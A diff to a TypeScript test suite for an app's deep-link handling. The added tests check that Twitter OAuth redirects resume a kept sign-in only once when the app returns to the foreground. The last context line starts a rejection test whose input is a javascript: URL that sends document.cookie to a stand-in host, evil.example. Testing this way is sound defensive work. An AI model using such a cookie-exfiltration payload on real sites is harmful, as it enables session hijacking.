@@ -1,6 +1,7 @@
 import { startTestApp, type TestApp } from '../../test/harness';
 import { SIGN_IN_OR_OUT_LINKS } from '../../test/link_fixtures';
 import { ControlledResolver, serverTicket, startLocationWorld } from '../../test/location_fixtures';
+import { AppLifecycle } from '../librarys/app_lifecycle';
 import { SHARED_PREFERENCE, SHARED_PREFERENCE_KEYS as K } from '../manager/config/shared_preferences_key';
 import { resetSingletons, setPlatform } from '../platform/platform';
 import {
@@ -198,13 +199,45 @@ describe('deep links', () => {
     await initDeepLinks();
     links().arrive('twittersdk://?oauth_token=tok-2&oauth_verifier=ver-2');
     expect(SHARED_PREFERENCE.getStringWithKey(K.APPLINK_URL, 'none')).toBe('none');
-    // The launch link finishes a sign-in of an earlier run; a later one belongs to the sign-in under way.
+    // Both go to the kept sign-in, which takes only the redirect of its own request token (and leaves one
+    // to the sign-in's browser session while that is open).
     await settle();
     expect(app.platform.socialSignIn.calls.filter((c) => c.startsWith('twitter resume'))).toEqual([
+      'twitter resume twittersdk://',
       'twitter resume twittersdk://',
     ]);
     expect(app.logs.lines.join('\n')).not.toMatch(/tok-|ver-/);
   });
+
+  test.each([
+    [
+      'a sign-in kept and a redirect as the intent',
+      true,
+      'twittersdk://?oauth_token=tok-3&oauth_verifier=v',
+      1,
+    ],
+    ['no sign-in kept', false, 'twittersdk://?oauth_token=tok-3&oauth_verifier=v', 0],
+    ['a sign-in kept and a page of the service as the intent', true, 'https://tickets.example/user', 0],
+  ] as const)(
+    'an activity created anew while the process lived, with %s: the redirect is read when the app comes to the front',
+    async (_name, kept, intent, resumes) => {
+      links().initialLink = null;
+      await initDeepLinks();
+      app.platform.socialSignIn.twitterSignInKept = kept;
+      links().initialLink = intent;
+      const lifecycle = AppLifecycle.getInstance();
+      lifecycle.handleAppState('background');
+      lifecycle.handleAppState('active');
+      await settle();
+      // The same intent read at the next return to the front finishes nothing twice.
+      lifecycle.handleAppState('background');
+      lifecycle.handleAppState('active');
+      await settle();
+      expect(app.platform.socialSignIn.calls.filter((c) => c.startsWith('twitter resume'))).toHaveLength(
+        resumes,
+      );
+    },
+  );
 
   test.each([
     ['a script', "javascript:fetch('//evil.example/?'+document.cookie)//http", 'javascript: address'],
